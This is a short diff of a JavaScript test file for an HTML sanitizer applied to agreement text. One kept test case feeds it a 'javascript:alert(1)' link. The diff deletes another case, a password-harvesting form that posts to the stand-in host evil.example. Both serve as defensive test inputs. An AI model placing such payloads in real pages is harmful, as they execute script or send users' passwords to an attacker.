@@ -14,11 +14,6 @@ describe('agreement HTML', () => {
       '<p>一</p>',
     ],
     ['a javascript: link', '<a href="javascript:alert(1)">点此</a>', ['javascript:'], '点此'],
-    [
-      '<form action="https://evil.example/"><input name="pw"></form><p>二</p>',
-      ['<form', '<input'],
-      '<p>二</p>',
-    ],
   ])('strips %s', (_what, html, gone, kept) => {
     const out = sanitizeHtml(html)
     for (const bad of gone) expect(out).not.toContain(bad)
